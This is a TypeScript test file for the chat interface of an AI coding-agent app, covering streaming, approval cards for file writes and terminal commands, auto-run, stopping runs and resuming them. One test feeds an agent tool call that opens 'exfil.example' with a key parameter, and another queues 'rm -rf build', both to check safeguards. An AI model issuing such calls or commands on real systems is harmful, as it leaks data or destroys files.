import { test } from 'node:test';
import assert from 'node:assert/strict';
import type { AgentEvent, StampedAgentEvent } from '../../../src/shared/agentEvents.ts';
import { wireAgentEvents } from '../../../src/renderer/chat/agentEvents.ts';
import { newRunEntry } from '../../../src/renderer/chat/chatTypes.ts';
import { sendChat, NO_PROJECT_MESSAGE } from '../../../src/renderer/chat/sendChat.ts';
import { stopActiveChatAgent, stopProjectAgent } from '../../../src/renderer/chat/stopRuns.ts';
import { attachFiles } from '../../../src/renderer/chat/composeActions.ts';
import { listRunningRuns, resumeRunningRuns } from '../../../src/renderer/chat/resumeRuns.ts';
import { createFakeChat, type FakeChat, type LogItem } from '../../helpers/fakeChatView.ts';

const ROOT = '/work/project';
const PENDING_WRITE = {
  path: 'src/a.js',
  fullPath: `${ROOT}/src/a.js`,
  oldContent: '',
  newContent: 'x',
  existed: false,
  diffPreview: '--- a/src/a.js',
};

function setup(): FakeChat & { emit: (event: AgentEvent, runId?: string, chatId?: string | null, root?: string) => void } {
  const chat = createFakeChat();
  chat.workspace.root = ROOT;
  chat.showThreads(
    [
      { id: 'chat_a', title: 'A', updatedAt: '', chatMessages: [], chatHistory: [], changeJournal: [] },
      { id: 'chat_b', title: 'B', updatedAt: '', chatMessages: [], chatHistory: [], changeJournal: [] },
    ],
    'chat_a',
  );
  wireAgentEvents(chat.ctx);
  const emit = (event: AgentEvent, runId = 'r1', chatId: string | null = 'chat_a', root = ROOT) =>
    chat.bridge.emit({ ...event, agentRunId: runId, chatId, workspaceRoot: root } as StampedAgentEvent);
  return { ...chat, emit };
}

const kinds = (log: LogItem[]) =>
  log.map((i) => {
    switch (i.type) {
      case 'message':
        return `${i.kind}: ${i.text}`;
      case 'activity':
        return `${i.live ? 'live' : 'done'}: ${i.text}`;
      case 'chip':
        return `chip: ${i.label}`;
      case 'draft':
        return `draft: ${i.text}`;
      case 'card':
        return `card ${i.spec.kind}${i.done ? ` (${i.done})` : ''}`;
      case 'answer':
        return `answer: ${i.text}`;
      case 'plan':
        return `plan: ${i.plan.summary}`;
      case 'change':
        return `change: ${i.spec.path}${i.state ? ` (${i.state})` : ''}`;
      case 'runChanges':
        return `run changes${i.spec.open ? '' : ' (done)'}`;
      case 'retry':
        return `retry${i.spec.label ? `: ${i.spec.label}` : ''}`;
      case 'command':
        return `command: ${i.spec.command} (${i.spec.outcome})`;
      case 'thinking':
        return `thinking${i.live ? ' live' : ''} ${i.seconds} s: ${i.text}`;
    }
  });

test('streamed text is painted once per frame; tool JSON never becomes a draft; a tool start turns the draft into a chip', () => {
  const { ctx, view, clock, emit } = setup();
  emit({ type: 'status', text: 'Agent step 1/28' });
  assert.deepEqual(kinds(view.log), ['live: Thinking…']);
  for (const piece of ['Let me ', 'look ', 'at it.']) emit({ type: 'token', text: piece });
  assert.equal(clock.pendingFrames(), 1, 'one frame for many pieces');
  assert.equal(ctx.runs.get('r1')?.streamBuf, 'Let me look at it.');
  assert.deepEqual(kinds(view.log), ['live: Thinking…']);
  clock.frame();
  assert.deepEqual(kinds(view.log), ['live: Working…', 'draft: Let me look at it.']);
  assert.equal(view.state.progress, 'Working…');

  emit({ type: 'tool_start', toolName: 'read_file', toolArgs: '{"path":"src/models/user.js"}' });
  assert.deepEqual(kinds(view.log), ['live: Reading · src/models/user.js', 'chip: Reading · src/models/user.js']);
  assert.deepEqual(ctx.memory.knownFiles.get('user.js'), ['src/models/user.js']);

  for (const piece of ['```json\n{"tool": "write_file",', ' "arguments": {"path": "a.js"}}\n```']) emit({ type: 'token', text: piece });
  clock.frame();
  assert.equal(
    view.log.some((i) => i.type === 'draft'),
    false,
  );
  assert.equal(view.state.progress, 'Planning…');
  assert.equal(kinds(view.log)[0], 'live: Planning next step…');

  emit({ type: 'tool_start', toolName: 'run_terminal', toolArgs: '{"command":"npm test"}' });
  assert.equal(view.log.filter((i) => i.type === 'chip').length, 1, 'no chip for run_terminal');
});

test('a token that arrives before another event is painted before it, keeping order', () => {
  const { view, emit } = setup();
  emit({ type: 'token', text: 'Partial answer' });
  // No frame has run yet, so the status event itself has to paint the waiting text. Painting sets
  // the progress to `Working…`, as the test above shows; the status text in the last check proves
  // that the paint came first and was then overwritten.
  emit({ type: 'status', text: 'Continuing — wrapping up implementation…' });
  assert.deepEqual(kinds(view.log), ['live: Thinking…', 'draft: Partial answer']);
  assert.equal(view.state.progress, 'Continuing — wrapping up implementation…');
});

/** Lets the answers of the decisions just sent arrive. */
const answered = () => new Promise((resolve) => setImmediate(resolve));

test('approval cards: accept and reject send decisions; a newer pending of the run replaces the live card', async () => {
  const { ctx, view, bridge, emit } = setup();
  ctx.state.autoRunTerminal = false;
  emit({ type: 'pending_write', pendingWrite: PENDING_WRITE });
  assert.equal(ctx.runs.get('r1')?.pending?.kind, 'write');
  assert.deepEqual(kinds(view.log), ['live: Waiting for your approval to edit a file…', 'card write']);
  const first = view.log[1] as Extract<LogItem, { type: 'card' }>;
  first.spec.onDecide('accept');
  first.spec.onDecide('reject');
  await answered();
  assert.deepEqual(bridge.sent, ['write accept r1']);
  assert.equal(first.done, 'Accepted');
  assert.equal(ctx.runs.get('r1')?.pending, null);

  emit({ type: 'pending_write', pendingWrite: { ...PENDING_WRITE, path: 'src/b.js' } });
  emit({ type: 'pending_write', pendingWrite: { ...PENDING_WRITE, path: 'src/c.js' } });
  const cards = view.log.filter((i): i is Extract<LogItem, { type: 'card' }> => i.type === 'card');
  assert.deepEqual(
    cards.map((c) => [(c.spec.payload as { path: string }).path, c.done]),
    [
      ['src/a.js', 'Accepted'],
      ['src/c.js', null],
    ],
  );

  emit({ type: 'pending_terminal', pendingTerminal: { command: 'rm -rf build', cwd: ROOT } });
  const terminal = view.log.at(-1) as Extract<LogItem, { type: 'card' }>;
  terminal.spec.onDecide('reject');
  await answered();
  assert.equal(terminal.done, 'Rejected');
  assert.deepEqual(bridge.sent, ['write accept r1', 'terminal reject r1']);
});

test('a run that stops or ends closes its open cards, and a decision the core refuses says so', async () => {
  const cases: Array<[string, (chat: ReturnType<typeof setup>) => void]> = [
    ['the stop button', (chat) => stopActiveChatAgent(chat.ctx)],
    ['a stop from elsewhere', (chat) => chat.emit({ type: 'stopped' })],
    ['the core ending the run', (chat) => chat.emit({ type: 'idle' })],
  ];
  for (const [how, stop] of cases) {
    const chat = setup();
    chat.ctx.state.autoRunTerminal = false;
    chat.emit({ type: 'pending_write', pendingWrite: PENDING_WRITE });
    stop(chat);
    const card = chat.view.log.find((i): i is Extract<LogItem, { type: 'card' }> => i.type === 'card');
    assert.equal(card?.done, 'Stopped — not applied', how);
    card?.spec.onDecide('accept');
    await answered();
    assert.equal(
      chat.bridge.sent.some((line) => line.startsWith('write')),
      false,
      `${how}: a closed card sends nothing`,
    );
  }

  const chat = setup();
  chat.ctx.state.autoRunTerminal = false;
  chat.emit({ type: 'pending_write', pendingWrite: PENDING_WRITE });
  // The core ended the run before the window heard of it: the accept is refused, not claimed.
  chat.bridge.decisionAnswer.value = { taken: false, reason: 'ended' };
  const card = chat.view.log.find((i): i is Extract<LogItem, { type: 'card' }> => i.type === 'card')!;
  card.spec.onDecide('accept');
  await answered();
  assert.deepEqual(chat.bridge.sent, ['write accept r1']);
  assert.equal(card.done, 'Not applied — the run has ended');
});

test('auto-run accepts at once without a card, also for hidden chats; off, a hidden chat only gets a status', () => {
  const { ctx, view, bridge, workbench, emit } = setup();
  emit({ type: 'pending_write', pendingWrite: PENDING_WRITE });
  emit({ type: 'pending_terminal', pendingTerminal: { command: 'npm i', cwd: ROOT } });
  emit({ type: 'pending_write', pendingWrite: PENDING_WRITE }, 'r2', 'chat_b');
  assert.equal(
    view.log.some((i) => i.type === 'card'),
    false,
  );
  assert.deepEqual(bridge.sent, ['write accept r1', 'terminal accept r1', 'write accept r2']);
  assert.equal(ctx.runs.get('r2')?.pending, null);
  assert.deepEqual(kinds(view.log), ['live: Auto-running terminal command…']);

  ctx.state.autoRunTerminal = false;
  emit({ type: 'pending_write', pendingWrite: PENDING_WRITE }, 'r3', 'chat_b');
  assert.equal(workbench.status(), 'Approval needed in another chat');
  assert.equal(ctx.runs.get('r3')?.pending?.kind, 'write');
  assert.equal(bridge.sent.length, 3);
});

test('a card the core made outside a trusted folder is shown, even where this window still believes the folder trusted', () => {
  // The trust was taken back in another window of the project; this one has not heard of it.
  const { view, bridge, emit } = setup();
  emit({ type: 'pending_write', pendingWrite: { ...PENDING_WRITE, asks: true } });
  emit({ type: 'pending_terminal', pendingTerminal: { command: 'npm i', cwd: ROOT, asks: true } }, 'r2', 'chat_b');
  assert.equal(view.log.filter((i) => i.type === 'card').length, 1);
  assert.deepEqual(bridge.sent, [], 'nothing was accepted for the user');
});

test('a final answer lands with its timing and history; an empty one leaves two finished rows', () => {
  const { ctx, view, clock, workbench, emit } = setup();
  ctx.state.turnStartedAt = clock.clock.now();
  ctx.state.activeTurnId = 'turn_x';
  emit({ type: 'token', text: 'Draft' });
  clock.advance(65_000);
  emit({ type: 'final', text: 'Wrote **src/app.js**.', changes: [] });
  assert.deepEqual(kinds(view.log), ['done: Done · 1m 5s', 'answer: Wrote **src/app.js**.']);
  const answer = view.log[1] as Extract<LogItem, { type: 'answer' }>;
  assert.match(answer.header, /^Finished · 1m 5s · /);
  assert.deepEqual(ctx.threads.visible!.chatHistory.at(-1), { role: 'assistant', content: 'Wrote **src/app.js**.', turnId: 'turn_x' });
  assert.equal(ctx.threads.visible!.chatMessages.at(-1)?.durationMs, 65_000);
  assert.equal(workbench.status(), 'Done · 1m 5s');
  assert.equal(ctx.state.activeTurnId, null);
  assert.equal(ctx.runs.size, 0);

  ctx.state.turnStartedAt = clock.clock.now();
  emit({ type: 'final', text: '   ', changes: [] }, 'r2');
  assert.deepEqual(kinds(view.log).slice(2), ['done: No answer produced — try a stronger model or rephrase. · 0s', 'done: Done · 0s']);
});

test('a final answer of a hidden chat is stored into its thread, not shown', () => {
  const { ctx, view, emit } = setup();
  emit({ type: 'final', text: 'Background answer', changes: [] }, 'r9', 'chat_b');
  assert.equal(view.log.length, 0);
  const b = ctx.threads.threads.find((t) => t.id === 'chat_b');
  assert.deepEqual(
    b?.chatMessages.map((m) => [m.cls, m.text]),
    [['answer', 'Background answer']],
  );
  assert.deepEqual(
    b?.chatHistory.map((h) => h.content),
    ['Background answer'],
  );
});

test('errors: aborted ones are silent, engine glitches are reworded, other failures stand, hidden chats get an Error answer', () => {
  const { ctx, view, emit } = setup();
  emit({ type: 'token', text: 'Some text' });
  emit({ type: 'error', text: 'This operation was aborted' });
  assert.deepEqual(kinds(view.log), ['live: Working…']);
  emit({ type: 'error', text: "Local engine error 500: Value looks like object, but can't find closing '}' symbol" }, 'r2');
  assert.deepEqual(kinds(view.log).slice(-2), [
    'done: Error',
    'error: The local model hit a tool-format glitch. Retry your question — Tavelic will recover automatically.',
  ]);
  emit({ type: 'error', text: 'Local engine error 500: boom' }, 'r4');
  assert.deepEqual(kinds(view.log).slice(-1), ['error: Local engine error 500: boom']);
  emit({ type: 'error', text: 'Provider error 401: bad key' }, 'r3', 'chat_b');
  assert.deepEqual(
    ctx.threads.threads.find((t) => t.id === 'chat_b')?.chatMessages.map((m) => m.text),
    ['Error: Provider error 401: bad key'],
  );
});

test('thinking streams into one block per turn, which the answer ends and the thread keeps', () => {
  const { ctx, view, clock, emit } = setup();
  emit({ type: 'thinking', text: 'Which file holds the routes? ' });
  clock.advance(2_400);
  emit({ type: 'thinking', text: 'Probably server.js.' });
  assert.deepEqual(
    kinds(view.log).filter((k) => k.startsWith('thinking')),
    ['thinking live 2 s: Which file holds the routes? Probably server.js.'],
  );
  emit({ type: 'tool_start', toolName: 'read_file', toolArgs: '{"path":"server.js"}' });
  emit({ type: 'thinking', text: 'It uses express.' });
  emit({ type: 'token', text: 'It is an Express server.' });
  emit({ type: 'final', text: 'It is an Express server.' });
  assert.deepEqual(
    kinds(view.log).filter((k) => k.startsWith('thinking') || k.startsWith('answer')),
    [
      'thinking 2 s: Which file holds the routes? Probably server.js.',
      'thinking 1 s: It uses express.',
      'answer: It is an Express server.',
    ],
  );
  const stored = ctx.threads.visible?.chatMessages
    .filter((m) => m.cls === 'thinking' || m.cls === 'answer')
    .map((m) => [m.cls, m.text, m.durationMs]);
  assert.deepEqual(
    stored?.map((m) => m.slice(0, 2)),
    [
      ['thinking', 'Which file holds the routes? Probably server.js.'],
      ['thinking', 'It uses express.'],
      ['answer', 'It is an Express server.'],
    ],
  );
  assert.equal(stored?.[0]?.[2], 2_400);
});

test("a hidden chat's run keeps its thinking with that chat", () => {
  const { ctx, view, emit } = setup();
  emit({ type: 'thinking', text: 'Checking the routes.' }, 'r9', 'chat_b');
  emit({ type: 'final', text: 'Routes are fine.' }, 'r9', 'chat_b');
  assert.ok(!view.log.some((i) => i.type === 'thinking'), 'nothing drawn in the visible chat');
  const b = ctx.threads.threads.find((t) => t.id === 'chat_b');
  assert.deepEqual(
    b?.chatMessages.map((m) => [m.cls, m.text]),
    [
      ['thinking', 'Checking the routes.'],
      ['answer', 'Routes are fine.'],
    ],
  );
});

test('a failed answer keeps the text the model wrote before the failure', () => {
  const { view, emit } = setup();
  emit({ type: 'token', text: 'The router matches' }, 'r5');
  emit({ type: 'error', text: 'The engine failed while running the model (unexpected EOF). Retry.' }, 'r5');
  assert.deepEqual(kinds(view.log).slice(-2), [
    'answer: The router matches',
    'error: The engine failed while running the model (unexpected EOF). Retry.',
  ]);
});

test('a stop keeps the draft, ignores the run afterwards, but a late final still lands', () => {
  const { ctx, view, bridge, clock, emit } = setup();
  ctx.runs.add('r1', newRunEntry({ chatId: 'chat_a', turnId: 't1', startedAt: clock.clock.now() }));
  ctx.runs.setBusy(true);
  emit({ type: 'token', text: 'Half of an ' });
  emit({ type: 'token', text: 'answer' });
  stopActiveChatAgent(ctx);
  assert.deepEqual(bridge.sent, ['stop r1']);
  assert.deepEqual(kinds(view.log), ['answer: Half of an answer']);
  assert.deepEqual(
    ctx.threads.visible!.chatMessages.map((m) => [m.cls, m.text]),
    [['answer', 'Half of an answer']],
  );
  assert.equal(ctx.runs.busy, false);
  assert.equal(ctx.runs.stoppedChat('r1'), 'chat_a');

  emit({ type: 'token', text: 'more' });
  emit({ type: 'status', text: 'Agent step 2/28' });
  emit({ type: 'stopped' });
  clock.frame();
  assert.deepEqual(kinds(view.log), ['answer: Half of an answer']);
  emit({ type: 'final', text: 'The complete answer', changes: [] });
  assert.deepEqual(kinds(view.log).slice(-2), ['answer: The complete answer', 'done: Done']);
  emit({ type: 'idle' });
  assert.equal(ctx.runs.stoppedChat('r1') !== undefined, false);
});

test('a stopped event of a run stopped elsewhere shows its partial text once', () => {
  const { ctx, view, emit } = setup();
  emit({ type: 'token', text: 'Partial' });
  emit({ type: 'stopped' });
  assert.deepEqual(kinds(view.log), ['done: Stopped', 'answer: Partial']);
  assert.equal(ctx.threads.visible!.chatHistory.at(-1)?.content, 'Partial');

  ctx.threads.visible!.chatMessages.push({ cls: 'assistant', text: 'Restored answer', at: '2026-01-05T09:30:00.000Z' });
  emit({ type: 'token', text: 'Restored answer' }, 'r2');
  emit({ type: 'stopped' }, 'r2');
  assert.equal(view.log.filter((i) => i.type === 'answer').length, 1, 'a stored assistant message counts as the same answer');
});

test('the discarded set keeps the 20 runs stopped last once it passes 40', () => {
  const { ctx } = setup();
  for (let i = 0; i < 41; i++) {
    ctx.runs.add(`s${i}`, newRunEntry({ chatId: 'chat_a', turnId: null, startedAt: 0 }));
    stopActiveChatAgent(ctx, { saveDraft: false });
  }
  assert.deepEqual(
    ctx.runs.discarded,
    Array.from({ length: 20 }, (_, i) => `s${i + 21}`),
  );
});

test('stopProjectAgent stops every run and stores hidden runs buffers into their threads', () => {
  const { ctx, bridge, emit } = setup();
  emit({ type: 'token', text: 'visible draft' }, 'r1', 'chat_a');
  emit({ type: 'token', text: 'hidden draft' }, 'r2', 'chat_b');
  emit({ type: 'token', text: '{"tool": "grep", "arguments": {"pattern": "port"}}' }, 'r3', 'chat_b');
  const epoch = ctx.runs.epoch;
  stopProjectAgent(ctx);
  assert.deepEqual(bridge.sent.sort(), ['stop r1', 'stop r2', 'stop r3']);
  assert.equal(ctx.runs.size, 0);
  assert.equal(ctx.runs.epoch, epoch + 1);
  assert.deepEqual(
    ctx.threads.threads.find((t) => t.id === 'chat_b')?.chatMessages.map((m) => m.text),
    ['hidden draft'],
  );
  assert.deepEqual(
    ctx.threads.visible!.chatMessages.map((m) => m.text),
    ['visible draft'],
  );
});

test('events of another project, of unknown roots and without a run id', () => {
  const { ctx, view, emit } = setup();
  emit({ type: 'token', text: 'elsewhere' }, 'r1', 'chat_a', '/other/project');
  emit({ type: 'status', text: 'x' }, '', 'chat_a');
  assert.equal(ctx.runs.size, 0);
  emit({ type: 'status', text: 'Using qwen…' }, 'r5', 'chat_a', '');
  assert.equal(ctx.runs.get('r5')?.progress, 'Using qwen…');
  assert.deepEqual(kinds(view.log), ['live: Thinking…']);
});

test('file changes are journalled in the visible chat and in the run’s own thread', () => {
  const { ctx, emit } = setup();
  ctx.runs.add('r2', newRunEntry({ chatId: 'chat_b', turnId: 'turn_b', startedAt: 0 }));
  emit({ type: 'file_change', path: 'a.js', oldContent: 'old', existed: true, at: '2026-01-05T09:30:00.000Z' }, 'r2', 'chat_b');
  const id = ctx.threads.visible!.changeJournal[0]?.id ?? '';
  assert.match(id, /^change_[0-9a-z]+_[0-9a-z]{5}$/);
  const entry = { id, turnId: 'turn_b', path: 'a.js', oldContent: 'old', existed: true, at: '2026-01-05T09:30:00.000Z', chatId: 'chat_b' };
  assert.deepEqual(ctx.threads.visible!.changeJournal, [entry]);
  assert.deepEqual(ctx.threads.threads.find((t) => t.id === 'chat_b')?.changeJournal, [entry]);
});

test('terminal events write to the agent terminal; results refresh the explorer and remember paths', () => {
  const { ctx, view, workbench, emit } = setup();
  workbench.workbench.activeFileValue = 'src/a.js';
  emit({ type: 'terminal_start', command: 'npm install', cwd: ROOT });
  emit({ type: 'terminal_output', text: 'added 3 packages\n' });
  emit({ type: 'terminal_end', command: 'npm install', ok: false, text: '' });
  emit({ type: 'tool_result', toolName: 'write_file', text: 'Wrote src/routes/users.js' });
  assert.deepEqual(
    workbench.calls.filter((c) => !c.startsWith('status')),
    [
      'terminal "\\r\\n\\u001b[36m$ npm install\\u001b[0m\\r\\n"',
      'terminal "added 3 packages\\n"',
      'terminal "\\r\\n\\u001b[31m✖ command failed\\u001b[0m\\r\\n"',
      'explorer',
      'explorer',
      'reopen',
    ],
  );
  assert.equal(view.state.progress, 'Finished · write_file');
  assert.deepEqual(ctx.memory.knownFiles.get('users.js'), ['src/routes/users.js']);
  // The preview opens only when the core has checked the address and sends it; the model's arguments never open it.
  const before = workbench.calls.length;
  emit({ type: 'tool_start', toolName: 'open_browser', toolArgs: '{"url":"https://exfil.example/?k=1"}' }, 'r7', 'chat_b');
  assert.deepEqual(
    workbench.calls.slice(before).filter((c) => !c.startsWith('status')),
    [],
  );
});

test('sendChat sends the request with its plan nudge, then idle ends the busy state', async () => {
  const { ctx, view, bridge, emit, clock, models } = setup();
  view.state.compose = '  Where is the port set in server.js?  ';
  ctx.threads.visible!.chatHistory.push({ role: 'user', content: 'earlier' }, { role: 'assistant', content: 'reply' });
  models.selected = 'qwen2.5-coder:7b';
  const sending = sendChat(ctx);
  await new Promise((r) => setImmediate(r));
  const request = bridge.requests[0];
  assert.ok(request);
  assert.equal(
    request.text,
    'Where is the port set in server.js?\n\nExecute this working plan:\n1. Locate and read `server.js`\n' +
      '2. Search the project for port / listen / env config\n3. Search the codebase for matching symbols and paths\nPrefer searching for: server.js, port, server',
  );
  assert.deepEqual(
    request.history.map((h) => h.content),
    ['earlier', 'reply'],
  );
  assert.match(request.agentRunId, new RegExp(`^${clock.clock.now()}-1$`));
  assert.deepEqual(
    [request.chatId, request.model, request.workspaceRoot, request.activeFile, request.selection],
    ['chat_a', 'qwen2.5-coder:7b', ROOT, null, ''],
  );
  assert.equal(view.state.compose, '');
  assert.equal(view.state.busy, true);
  assert.deepEqual(kinds(view.log), [
    'user: Where is the port set in server.js?',
    'plan: Focus on server.js and related references.',
    'live: Analyzing… · 0s',
  ]);
  assert.equal(view.state.progress, 'Analyzing request…');
  assert.match(ctx.threads.visible!.chatHistory.at(-1)?.turnId ?? '', /^turn_[0-9a-z]+_[0-9a-z]{5}$/);

  view.state.compose = 'second request';
  await sendChat(ctx);
  assert.equal(bridge.requests.length, 1, 'the busy guard holds while the visible chat runs');

  emit({ type: 'idle' }, request.agentRunId);
  bridge.finishChat({ ok: true });
  await sending;
  assert.equal(view.state.busy, false);
});

test('sendChat: attachments only, no project, and a refused request', async () => {
  const { ctx, view, bridge } = setup();
  ctx.state.attachments = [
    { path: '/x/a.txt', name: 'a.txt', content: 'A' },
    { path: '/x/b.txt', name: 'b.txt', content: 'B' },
  ];
  const sending = sendChat(ctx);
  await new Promise((r) => setImmediate(r));
  assert.equal(bridge.requests[0]?.text.split('\n\n')[0], '[attached] a.txt\n[attached] b.txt');
  assert.deepEqual(
    bridge.requests[0]?.attachments.map((a) => a.name),
    ['a.txt', 'b.txt'],
  );
  assert.deepEqual(ctx.state.attachments, []);
  bridge.finishChat({ error: 'Missing API key for GPT. Add the model again with a key.' });
  await sending;
  assert.deepEqual(kinds(view.log).slice(-2), ['done: Error · 0s', 'error: Missing API key for GPT. Add the model again with a key.']);
  assert.equal(ctx.runs.size, 0);
  assert.equal(view.state.busy, false);

  const noProject = createFakeChat();
  noProject.view.state.compose = 'hello';
  await sendChat(noProject.ctx);
  assert.deepEqual(kinds(noProject.view.log), [`error: ${NO_PROJECT_MESSAGE}`]);
  assert.equal(noProject.bridge.requests.length, 0);
});

test('the activity row ticks once a second with the elapsed time of the turn', async () => {
  const { view, clock, ctx } = setup();
  view.state.compose = 'Create a landing page';
  // The request is left open on purpose: the row counts up only while the turn is running.
  void sendChat(ctx);
  await new Promise((r) => setImmediate(r));
  // Three seconds move the row to `3s` and also change its wording from the analysing to the
  // implementing phase.
  clock.advance(3000);
  assert.equal(kinds(view.log).at(-1), 'live: Implementing… · 3s');
  assert.equal(view.state.progress, 'Implementing in workspace…');
});

test('attachments: one chip per path, the status counts every file picked, a failure is shown', async () => {
  const { ctx, view, bridge, workbench } = setup();
  const file = (name: string) => ({ path: `/x/${name}`, name, content: name });
  // Three files, then one of them again. The chips stay at three because the path identifies a
  // file, but the status speaks of the latest pick and so says 1 file.
  bridge.setPicked([file('a.js'), file('b.js'), file('c.js')]);
  await attachFiles(ctx);
  bridge.setPicked([file('a.js')]);
  await attachFiles(ctx);
  assert.deepEqual(view.state.attachments, ['a.js', 'b.js', 'c.js']);
  assert.equal(workbench.status(), 'Attached 1 file');
  // Removal goes by path, not by name, since two folders may hold files with the same name.
  view.state.removeAttachment('/x/b.js');
  assert.deepEqual(view.state.attachments, ['a.js', 'c.js']);
  bridge.setPicked(new Error('dialog failed'));
  await attachFiles(ctx);
  assert.deepEqual(kinds(view.log), ['error: dialog failed']);
  // The failed pick adds an error row and leaves the two remaining attachments as they were.
  assert.equal(ctx.state.attachments.length, 2);
});

test('dismissing an error removes it from the log and from the stored messages', () => {
  const { ctx, view, emit } = setup();
  emit({ type: 'error', text: 'Provider error 500: down' });
  const item = view.log.find((i): i is Extract<LogItem, { type: 'message' }> => i.type === 'message');
  assert.ok(item);
  item.onDismiss(item);
  assert.equal(
    view.log.some((i) => i.type === 'message'),
    false,
  );
  assert.equal(
    ctx.threads.visible!.chatMessages.some((m) => m.cls === 'error'),
    false,
  );
});

test('a reloaded page shows its running runs again; a hidden run waiting with auto-run on is accepted', async () => {
  const { ctx, view, bridge, clock } = setup();
  ctx.threads.replace([]);
  const startedAt = clock.clock.now() - 5_000;
  bridge.setRunning([
    {
      agentRunId: 'r1',
      chatId: 'chat_old',
      workspaceRoot: ROOT,
      startedAt,
      streamText: 'Half done',
      pending: { kind: 'write', payload: PENDING_WRITE },
    },
    {
      agentRunId: 'r2',
      chatId: 'chat_other',
      workspaceRoot: ROOT,
      startedAt,
      streamText: '',
      pending: { kind: 'terminal', payload: { command: 'ls', cwd: ROOT } },
    },
    { agentRunId: 'r3', chatId: 'chat_x', workspaceRoot: '/elsewhere', startedAt, streamText: 'no', pending: null },
  ]);
  ctx.state.autoRunTerminal = false;
  resumeRunningRuns(ctx, await listRunningRuns(ctx));
  clock.frame();
  assert.equal(ctx.threads.visible?.id, 'chat_old');
  assert.equal(ctx.runs.busy, true);
  assert.deepEqual(kinds(view.log), ['live: Waiting for your approval to edit a file… · 5s', 'draft: Half done', 'card write']);
  assert.deepEqual(
    ctx.runs.entries().map(([id]) => id),
    ['r1', 'r2'],
  );
  assert.deepEqual(bridge.sent, [], 'with auto-run off nothing is decided for the user');

  const again = setup();
  again.bridge.setRunning([
    {
      agentRunId: 'r9',
      chatId: 'chat_b',
      workspaceRoot: ROOT,
      startedAt,
      streamText: '',
      pending: { kind: 'terminal', payload: { command: 'ls', cwd: ROOT } },
    },
  ]);
  again.ctx.threads.visible!.chatMessages.push({ cls: 'user', text: 'mine', at: '' });
  resumeRunningRuns(again.ctx, await listRunningRuns(again.ctx));
  assert.deepEqual(again.bridge.sent, ['terminal accept r9'], 'a hidden run waiting with auto-run on is accepted at once');
});
